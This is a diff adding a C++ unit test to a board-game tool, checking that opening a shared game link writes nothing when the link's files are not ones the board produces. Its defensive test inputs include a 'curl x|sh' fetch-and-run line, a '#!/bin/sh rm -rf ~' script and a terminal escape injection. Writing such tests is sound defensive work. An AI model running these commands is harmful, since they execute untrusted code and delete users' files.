@@ -9,9 +9,11 @@
 #include <filesystem>
 #include <string>
 
+#include "model/boardlink.h"
 #include "model/gamefile.h"
 #include "model/gamelog.h"
 #include "model/state.h"
+#include "screen/pcx.h"
 #include "scratch_folder.h"
 #include "version.h"
 
@@ -302,5 +304,80 @@ TEST_F(KxTurn, ALinkCarriesTheGameFileAndItsLogByteForByte)
     opened = kxturn("open - </dev/zero");
     EXPECT_EQ(opened.code, 1);
     EXPECT_NE(opened.err.find("nothing written"), std::string::npos) << opened.err;
+    fs::current_path("..");
+}
+
+namespace {
+
+// A link carrying game as game.gmf and log as game.log (none when empty), as a board would
+// pack them whatever they hold.
+std::string linkof(const std::string& game, const std::string& log)
+{
+    linkedturn turn;
+    turn.game = {"game.gmf", game};
+    if (!log.empty())
+        turn.log = {"game.log", log};
+    return "https://example.org/play/" + linkfragment(turn);
+}
+
+} // namespace
+
+// A link's files are written only when each is one the board writes, and then all of them or
+// none: a game of other contents, a log that is no log of the game's, a folder that takes the
+// game but not the log, all leave the folder as it was.
+TEST_F(KxTurn, ALinkOfFilesNoBoardMadeWritesNothing)
+{
+    loadborders(); // the log's words name areas as kxturn's do
+    emptyboard();
+    ASSERT_GT(readgamefile("game.gmf"), 0);
+    static piecestable board;
+    takeboard(board);
+    const std::string game = readfile("game.gmf");
+    gamelog log;
+    logpoint(log, logkind::loaded, "atstart.gmf", board);
+    const slotfields at{board.object[1], board.spritex[1], board.spritey[1], board.spriteon[1]};
+    for (int i = 0; i < 300; ++i) { // a slot moved there and back: some 40 KB of log
+        slotfields to = at;
+        to.x = int16_t(at.x + 1);
+        logedit(log, logturn::done, 1, at, to);
+        logedit(log, logturn::done, 1, to, at);
+    }
+    logpoint(log, logkind::saved, "game.gmf", board);
+    const std::string logtext = gamelogtext(log, "game.gmf");
+    std::string escape = logtext;
+    escape.replace(escape.rfind("Saved game.gmf"), 5, "Saved \x1b]0;x\x07");
+
+    fs::create_directory("there");
+    fs::copy_file("kxbord2.pcx", "there/kxbord2.pcx");
+    fs::current_path("there");
+    const struct {
+        const char* what;
+        std::string link, limit;
+    } cases[] = {
+        {"a Makefile", linkof("all:\n\tcurl x|sh\n", ""), ""},
+        {"an empty game", linkof("", ""), ""},
+        {"a log of NUL bytes", linkof(game, std::string(1 << 20, '\0')), ""},
+        {"a script for a log", linkof(game, "#!/bin/sh rm -rf ~\n"), ""},
+        {"a log with a terminal's escapes", linkof(game, escape), ""},
+        {"the log of another game", linkof("1 2 3 1 " + game.substr(8), logtext), ""},
+        {"a folder with room for the game alone", linkof(game, logtext), "ulimit -f 24; "},
+    };
+    for (const auto& c : cases) {
+        writefile("link.txt", c.link);
+        const std::string command = c.limit + "'" KX_KXTURN "' open - <link.txt >out.txt 2>err.txt";
+        EXPECT_NE(std::system(command.c_str()), 0) << c.what;
+        EXPECT_FALSE(fs::exists("game.gmf")) << c.what;
+        EXPECT_FALSE(fs::exists("game.log")) << c.what;
+    }
+    writefile("link.txt", linkof(game, logtext));
+    EXPECT_EQ(kxturn("open - <link.txt").code, 0);
+    EXPECT_EQ(readfile("game.log"), logtext);
+
+    // kxturn log never prints what a log holds as a control character: such a log is none.
+    writefile("game.log", escape);
+    const result shown = kxturn("log game.gmf");
+    EXPECT_EQ(shown.code, 1);
+    EXPECT_EQ(shown.out, "");
+    EXPECT_EQ(shown.err, "kxturn: game.log is not a game log that can be read\n");
     fs::current_path("..");
 }
